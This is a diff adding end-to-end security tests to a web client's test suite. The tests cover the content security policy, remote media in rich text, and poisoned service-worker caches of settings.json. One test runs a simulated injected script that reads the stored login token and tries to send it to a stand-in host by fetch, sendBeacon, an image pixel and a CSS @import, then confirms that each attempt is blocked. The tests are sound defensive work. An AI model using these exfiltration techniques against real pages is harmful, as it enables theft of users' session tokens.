@@ -3,10 +3,11 @@
  * and the customer-service numbers, which only work when the action sheet reports the chosen entry.
  */
 import { createHash } from 'node:crypto'
-import { readdirSync, readFileSync, rmSync, writeFileSync } from 'node:fs'
+import { readdirSync, readFileSync, rmSync, utimesSync, writeFileSync } from 'node:fs'
 import { join } from 'node:path'
 import { afterAll, beforeAll, describe, expect, it } from 'vitest'
-import type { Page, Request } from 'playwright-core'
+import type { Page, Request, Route } from 'playwright-core'
+import { clientSettings } from '../server/src/app'
 import { DEMO_PHARMACY_ID } from '../server/src/data/account'
 import { formatTime } from '../server/src/clock'
 import { acceptPrivacyPrompt, currentScreen, DEMO_TELEPHONE, loginAsDemo, startJourney, submitSmsLogin, waitForScreen, type Journey } from './support'
@@ -220,6 +221,81 @@ it('the client’s document comes with its content policy, referrer policy and n
   await expect.poll(() => framed.url()).not.toBe('about:blank')
   expect(framed.url()).not.toContain(env.url)
   expect(await framed.locator('#app').count()).toBe(0)
+  await page.close()
+})
+
+it('a page that tries to send what it holds to another host is refused by the policy, and nothing leaves', async () => {
+  const { page, left } = await freshLogin()
+  // what a script that found its way into the page would try with the login's token
+  const outcome = await page.evaluate(async (elsewhere) => {
+    const token = localStorage.getItem('hykh.token') ?? ''
+    const fetched = await fetch(`${elsewhere}fetch`, { method: 'POST', body: token, mode: 'no-cors' }).then(
+      () => 'sent',
+      () => 'refused',
+    )
+    navigator.sendBeacon(`${elsewhere}beacon`, token)
+    const pictured = await new Promise<string>((done) => {
+      const img = new Image()
+      img.onload = () => done('loaded')
+      img.onerror = () => done('refused')
+      img.src = `${elsewhere}pixel?${encodeURIComponent(token)}`
+    })
+    const style = document.createElement('style')
+    style.textContent = `@import url("${elsewhere}style.css?${encodeURIComponent(token)}");`
+    document.head.append(style)
+    return { fetched, pictured }
+  }, ELSEWHERE)
+  expect(outcome).toEqual({ fetched: 'refused', pictured: 'refused' })
+  // each attempt is reported as a refusal of the policy, and nothing else went wrong
+  const refused = async () =>
+    (await env.errors(page))
+      .map((e) => /content policy refused (\S+) \((\S+)\)/.exec(e))
+      .flatMap((m) => (m ? [`${new URL(m[1]).pathname} ${m[2]}`] : []))
+      .sort()
+  await expect.poll(refused).toEqual(['/beacon connect-src', '/fetch connect-src', '/pixel img-src', '/style.css style-src-elem'])
+  expect((await env.errors(page)).filter((e) => !e.includes(ELSEWHERE.slice(0, -1)))).toEqual([])
+  expect(left).toEqual([])
+  await page.close()
+})
+
+it('a rich text with pictures and media from elsewhere loads none of them, and what it loads of the platform goes without a referrer', async () => {
+  const picture = `${env.url}${env.stand.state.pictures.drugBox('rich-text', '示意', 3).replace(/^\//, '')}`
+  const rule = env.stand.state.rules[2]
+  rule.ruleText =
+    '<p>带图片与视频的规则</p>' +
+    `<video controls poster="${ELSEWHERE}poster.png" src="${ELSEWHERE}v.mp4"><source src="${ELSEWHERE}v.webm"><track src="${ELSEWHERE}zh.vtt"></video>` +
+    `<audio controls src="${ELSEWHERE}a.mp3"><source src="${ELSEWHERE}a.ogg"></audio>` +
+    `<table background="${ELSEWHERE}t.png"><tr><td background="${ELSEWHERE}c.png">表格</td></tr></table>` +
+    `<img src="${ELSEWHERE}i.png" srcset="${ELSEWHERE}i2.png 2x" alt="别处的图片"><img src="${picture}" alt="平台的图片">` +
+    `<video controls poster="${picture}?poster"></video>`
+  const context = '规则已配图'
+  sendMessage(context, `details/rulecenter/ruledetails?id=${rule.id}`)
+  const { page, left } = await freshLogin()
+  const fromPlatform: Request[] = []
+  page.on('request', (request) => {
+    if (request.url().startsWith(picture)) fromPlatform.push(request)
+  })
+  await openMessage(page, context)
+  await waitForScreen(page, 'details/rulecenter/ruledetails')
+  await top(page).getByText('带图片与视频的规则').waitFor()
+
+  // the platform's picture and poster load, with no referrer
+  await expect.poll(() => fromPlatform.map((r) => new URL(r.url()).search).sort()).toEqual(['', '?poster'])
+  for (const request of fromPlatform) expect(await request.headerValue('referer')).toBeNull()
+  await expect
+    .poll(() =>
+      top(page)
+        .locator('.rich-text img[alt="平台的图片"]')
+        .evaluate((img: HTMLImageElement) => img.naturalWidth),
+    )
+    .toBeGreaterThan(0)
+  // the elements from elsewhere stay in the text, with nothing to load
+  expect(await top(page).locator('.rich-text video, .rich-text audio, .rich-text table').count()).toBe(4)
+  expect(await top(page).locator('.rich-text').innerHTML()).not.toContain('elsewhere')
+  await page.waitForLoadState('networkidle')
+  expect(left).toEqual([])
+  // nothing was left for the policy to refuse
+  expect(await env.errors(page)).toEqual([])
   await page.close()
 })
 
@@ -527,4 +603,140 @@ it('keeps nothing of a password login on disk after logout: every API reply says
   } finally {
     await own.close()
   }
+})
+
+describe('the settings.json the shell worker keeps', () => {
+  const HOME = 'pages/tabbar/home/home'
+  /** The copy of settings.json the worker keeps, as text; null while it keeps none. */
+  const keptCopy = (page: Page) =>
+    page.evaluate(async () => (await (await caches.open('settings')).match(new URL('settings.json', location.href).href))?.text() ?? null)
+  /** A launch as far as the home tab's figures. */
+  async function launch(page: Page): Promise<void> {
+    await page.reload()
+    await waitForScreen(page, HOME)
+    await expect.poll(() => top(page).locator('.home__figure').count()).toBe(4)
+  }
+  /** The stand-in reached by another name: another origin, as another server would be. */
+  const elsewhereOf = (own: Journey) => own.url.replace('127.0.0.1', 'localhost')
+
+  let own: Journey
+  let other: string
+  const reached: string[] = []
+  beforeAll(async () => {
+    own = await startJourney({}, { serviceWorkers: 'allow' })
+    other = elsewhereOf(own)
+    await own.context.route(`${other}**`, (route) => {
+      reached.push(route.request().url())
+      return route.abort()
+    })
+  })
+  afterAll(async () => {
+    await own?.close()
+  })
+
+  /** The logged-in home tab of a page the worker controls, with the server's settings kept. */
+  async function controlledPage(): Promise<Page> {
+    const page = await own.newPage()
+    await page.goto(own.url)
+    await page.evaluate(() => localStorage.clear())
+    await loginAsDemo(own, page)
+    await page.waitForFunction(() => navigator.serviceWorker.controller !== null, undefined, { timeout: 30000 })
+    await expect.poll(() => keptCopy(page), { timeout: 15000 }).toBe(JSON.stringify(clientSettings(own.stand)))
+    return page
+  }
+
+  it('a reply that names another API is never kept, and the next launch sends nothing to it', async () => {
+    const page = await controlledPage()
+    const good = await keptCopy(page)
+    // a proxy or a poisoned cache answers the worker's next request for the file
+    const hostile = async (route: Route) => {
+      const served = await route.fetch()
+      await route.fulfill({ response: served, json: { ...((await served.json()) as object), apiBaseUrl: `${other}api/` } })
+    }
+    await own.context.route('**/settings.json', hostile)
+    // the worker compares the reply under the headers the server sends with the shell now
+    const compared = own.context.waitForEvent('requestfinished', { predicate: (r) => r.url() === `${own.url}index.html` && r.serviceWorker() !== null })
+    await launch(page)
+    await compared
+    await own.context.unroute('**/settings.json', hostile)
+
+    const toApi: string[] = []
+    page.on('request', (r) => void (r.url().startsWith(`${own.url}api/`) && toApi.push(r.url())))
+    await launch(page)
+    expect(await keptCopy(page)).toBe(good)
+    expect(toApi.length).toBeGreaterThan(0)
+    expect(await page.getByText('新版本已就绪', { exact: true }).count()).toBe(0)
+    expect(reached).toEqual([])
+    expect(await own.errors(page)).toEqual([])
+    await page.close()
+  })
+
+  it.each<[string, (settings: Record<string, unknown>) => unknown]>([
+    ['names another API', (settings) => ({ ...settings, apiBaseUrl: `${other}api/` })],
+    ['names another map service', (settings) => ({ ...settings, amapBaseUrl: `${other}amap` })],
+    ['is no settings object', () => ['./api/']],
+  ])('a kept copy that %s is dropped at start, which waits for the server’s', async (_name, poison) => {
+    const page = await controlledPage()
+    const served = clientSettings(own.stand)
+    await page.evaluate(
+      async (text) => {
+        const cache = await caches.open('settings')
+        await cache.put(new URL('settings.json', location.href).href, new Response(text, { headers: { 'content-type': 'application/json' } }))
+      },
+      JSON.stringify(poison(served)),
+    )
+
+    const toApi: string[] = []
+    page.on('request', (r) => void (r.url().startsWith(`${own.url}api/`) && toApi.push(r.url())))
+    await launch(page)
+    expect(toApi.length).toBeGreaterThan(0)
+    expect(await keptCopy(page)).toBe(JSON.stringify(served))
+    expect(reached).toEqual([])
+    expect(await own.errors(page)).toEqual([])
+    await page.close()
+  })
+
+  it('a deployment that moves its API elsewhere and names it in its policy is taken up by "刷新"', async () => {
+    const moving = await startJourney({}, { serviceWorkers: 'allow' })
+    try {
+      const page = await moving.newPage()
+      await loginAsDemo(moving, page)
+      await page.waitForFunction(() => navigator.serviceWorker.controller !== null, undefined, { timeout: 30000 })
+      await expect.poll(() => keptCopy(page), { timeout: 15000 }).not.toBeNull()
+      // the new API server: the stand-in under another name, answering the client's origin
+      const moved = elsewhereOf(moving)
+      const toMoved: string[] = []
+      await moving.context.route(`${moved}api/**`, async (route) => {
+        toMoved.push(route.request().url())
+        const response = await route.fetch({ url: route.request().url().replace(moved, moving.url) })
+        await route.fulfill({ response, headers: { ...response.headers(), 'access-control-allow-origin': new URL(moving.url).origin } })
+      })
+      // the deployment names the new origin in its policy, and then in its settings.json
+      const file = join(moving.clientDir, '_headers')
+      writeFileSync(file, readFileSync(file, 'utf8').replace("connect-src 'self'", `connect-src 'self' ${new URL(moved).origin}`))
+      utimesSync(file, new Date(), new Date(Date.now() + 5000))
+      await moving.context.route('**/settings.json', async (route) => {
+        const served = await route.fetch()
+        await route.fulfill({ response: served, json: { ...((await served.json()) as object), apiBaseUrl: `${moved}api/` } })
+      })
+
+      // this launch still runs on the kept copy and the old API, and offers the new settings
+      await page.reload()
+      await waitForScreen(page, HOME)
+      await page.getByText('新版本已就绪', { exact: true }).waitFor({ timeout: 15000 })
+      expect(toMoved).toEqual([])
+      const started = page.waitForEvent('framenavigated', { predicate: (frame) => frame === page.mainFrame() })
+      await page.getByText('刷新', { exact: true }).click()
+      await started
+      await waitForScreen(page, HOME)
+      await expect.poll(() => top(page).locator('.home__figure').count()).toBe(4)
+      // the new API answers the home tab, under the policy the deployment sends now
+      expect(toMoved.some((url) => url.includes('/api/'))).toBe(true)
+      expect(JSON.parse((await keptCopy(page)) ?? '{}').apiBaseUrl).toBe(`${moved}api/`)
+      expect(await moving.errors(page)).toEqual([])
+      await page.close()
+    } finally {
+      await moving.close()
+    }
+  })
 })
